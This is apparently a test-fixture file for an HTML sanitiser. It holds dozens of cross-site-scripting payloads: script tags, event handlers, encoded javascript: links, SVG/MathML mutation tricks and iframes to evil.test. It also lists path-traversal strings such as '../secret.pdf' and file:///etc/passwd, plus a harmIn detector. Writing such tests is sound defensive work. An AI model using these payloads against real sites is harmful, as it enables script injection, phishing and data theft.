/*
 * Hostile inputs for every place that turns HTML into page elements, each with what it tries. The
 * tests feed each of them to each place and look at what the page ends up holding (`harmIn`).
 */

export interface HostileInput {
  /** what the input tries */
  name: string;
  html: string;
}

const entry = (name: string, html: string): HostileInput => ({ name, html });

export const HOSTILE_HTML: readonly HostileInput[] = [
  // plain script, inline and from another site
  entry('a script element', '<p>a</p><script>window.__hostile=1</script>'),
  entry('an outside script', '<script src="https://evil.test/x.js"></script>b'),
  // event handlers, including one that fires without any action of the learner
  entry('onerror on a picture', '<img src="x" onerror="window.__hostile=1">'),
  entry('onload on an svg', '<svg onload="window.__hostile=1"><circle r="1"/></svg>'),
  entry('onfocus with autofocus', '<input autofocus onfocus="window.__hostile=1">'),
  entry('onclick on formatting', '<b onclick="window.__hostile=1" onmouseover="x()">bold</b>'),
  // addresses that run code, written the ways a browser still reads them
  entry('a javascript: link', '<a href="javascript:window.__hostile=1">x</a>'),
  entry('a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'),
  entry('a data:text/html link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'),
  entry('an entity-encoded javascript: link', '<a href="&#106;avascript&#58;alert(1)">x</a>'),
  entry('a hex-encoded javascript: link', '<a href="&#x6A;&#x61;vascript:alert(1)">x</a>'),
  entry('a javascript: link with blanks and mixed case', '<a href=" JaVa\tScRiPt :alert(1)">x</a>'),
  entry('a javascript: link broken by a newline', '<a href="java&#10;script:alert(1)">x</a>'),
  entry('a protocol-relative link', '<a href="//evil.test/x">x</a>'),
  entry('a backslashed host', '<a href="\\\\evil.test\\x">x</a>'),
  entry('a javascript: form action', '<form action="javascript:alert(1)"><button>go</button></form>'),
  entry('an svg link with xlink:href', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'),
  // namespace confusion between HTML, SVG and MathML, and the mutation tricks of noscript, template, style
  entry('svg style holding markup', '<svg><style><img src=x onerror="window.__hostile=1"></style></svg>'),
  entry(
    'mathml mglyph confusion',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__hostile=1">',
  ),
  entry('a noscript breakout', '<noscript><p title="</noscript><img src=x onerror=window.__hostile=1>">'),
  entry('a template', '<template><img src=x onerror="window.__hostile=1"></template>t'),
  entry('a comment closing early', '<!--><img src=x onerror="window.__hostile=1">-->'),
  entry('a style element', '<style>body{display:none}</style>s'),
  // elements that load or replace content
  entry('an iframe', '<iframe src="https://evil.test"></iframe>'),
  entry('an srcdoc iframe', '<iframe srcdoc="<script>parent.__hostile=1</script>"></iframe>'),
  entry('an object and an embed', '<object data="https://evil.test/x.swf"></object><embed src="x.swf">'),
  entry('a form', '<form action="https://evil.test"><input name="password"></form>'),
  entry('a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test">'),
  entry('a base', '<base href="https://evil.test/">'),
  entry('a link to a style sheet', '<link rel="stylesheet" href="https://evil.test/x.css">'),
  // styles that cover the page, fetch an address or run an expression
  entry('a fixed overlay', '<div style="position:fixed;inset:0;z-index:9999;color:red">over</div>'),
  entry('a background address', '<p style="background:url(https://evil.test/p.gif)">p</p>'),
  entry('an expression', '<p style="width:expression(alert(1))">p</p>'),
  entry('an escaped property', '<p style="posi\\tion:fixed">p</p>'),
  // text that becomes markup again once un-escaped, as a corrected text is
  entry('escaped script', '&lt;script&gt;window.__hostile=1&lt;/script&gt;'),
  entry('escaped handler', '&lt;img src=x onerror=window.__hostile=1&gt;'),
  // a tag split by what is put around a word (highlighting or correction marks)
  entry('parentheses in a tag', '<img src="x" alt="(" onerror="window.__hostile=1" title=")">'),
  entry('a word inside a tag', '<a href="https://example.org" title="word">word</a>'),
];

/** Values filled into markup translations: a brand, an inviter's name, a search word, a teacher's name. */
export const HOSTILE_VALUES: readonly string[] = [
  '<img src=x onerror="window.__hostile=1">',
  '"><script>window.__hostile=1</script>',
  '<a href="javascript:alert(1)">Tom</a>',
  '{{x}} &lt;b&gt;',
];

/** Style properties the sanitiser may leave on server HTML. */
const STYLE_PROPERTIES =
  /^(color|background-color|font-weight|font-style|font-size|line-height|text-align|text-decoration(-line|-style|-color)?|vertical-align|(margin|padding)(-top|-right|-bottom|-left)?)$/;

const SAFE_LINK = /^(?![/\\]{2})(https?:|mailto:|#|\/|\.{1,2}\/|[^:/?#\\]+([/?#]|$))/i;
const ACTIVE_ELEMENTS =
  'script, iframe, frame, object, embed, form, input, button, meta, base, link, style, svg, math, template, noscript';

/**
 * What a drawn piece of HTML still holds that could run, load, cover the page or leave the site: empty
 * when the place drew it harmless. Each finding names the element, so that a failure says which.
 */
export function harmIn(root: ParentNode): string[] {
  const found: string[] = [];
  for (const element of root.querySelectorAll(ACTIVE_ELEMENTS))
    found.push(`a ${element.tagName.toLowerCase()} element`);
  for (const element of root.querySelectorAll('*')) {
    const tag = element.tagName.toLowerCase();
    for (const { name, value } of [...element.attributes]) {
      if (/^on/i.test(name)) found.push(`${name} on ${tag}`);
      if (/^(srcdoc|formaction|xlink:href|action|data)$/i.test(name)) found.push(`${name} on ${tag}`);
      if (/^(href|src)$/i.test(name) && !SAFE_LINK.test(value.replace(/[\s\p{Cc}]+/gu, '')))
        found.push(`${name}="${value}" on ${tag}`);
    }
    if (tag === 'a' && element.hasAttribute('href') && /^https?:/i.test(element.getAttribute('href') ?? '')) {
      const rel = element.getAttribute('rel')?.split(/\s+/) ?? [];
      if (!rel.includes('noopener') || !rel.includes('noreferrer'))
        found.push('an outside link without noopener noreferrer');
    }
    const style = element.getAttribute('style');
    if (style !== null) {
      for (const declaration of style.split(';')) {
        const property = declaration.split(':')[0].trim().toLowerCase();
        if (property && !STYLE_PROPERTIES.test(property)) found.push(`style ${property} on ${tag}`);
        if (/url\(|expression\(/i.test(declaration)) found.push(`style ${declaration.trim()} on ${tag}`);
      }
    }
  }
  return found;
}

/**
 * Addresses from the server that must never be linked, loaded or framed: code, inline documents,
 * another host written without a scheme, and the same written with blanks, case and escapes.
 */
export const HOSTILE_ADDRESSES: readonly string[] = [
  'javascript:alert(1)',
  'JavaScript:alert(1)',
  ' javascript:alert(1)',
  'java\tscript:alert(1)',
  'java\nscript:alert(1)',
  '\u0001javascript:alert(1)',
  'vbscript:msgbox(1)',
  'data:text/html,<script>alert(1)</script>',
  'data:image/svg+xml;base64,PHN2Zz4=',
  '//evil.test/x',
  ' //evil.test/x',
  '\\\\evil.test\\x',
  '/\\evil.test/x',
  '\\/evil.test/x',
  '/\t/evil.test/x',
  '/\n\\evil.test/x',
  'file:///etc/passwd',
  'blob:https://evil.test/1',
  '%6Aavascript:alert(1)',
];

/**
 * Paths of files that climb out of the folder they name, plainly or escaped, for the places that frame
 * or fetch a document; with the addresses above, none of them is ever framed or fetched.
 */
export const HOSTILE_FILE_PATHS: readonly string[] = [
  '../secret.pdf',
  'documents/../../secret.pdf',
  '/apiws/../user/secret.pdf',
  '..\\secret.pdf',
  '%2e%2e/secret.pdf',
  'documents/%2E%2E%2Fsecret.pdf',
  'documents%5c..%5csecret.pdf',
];
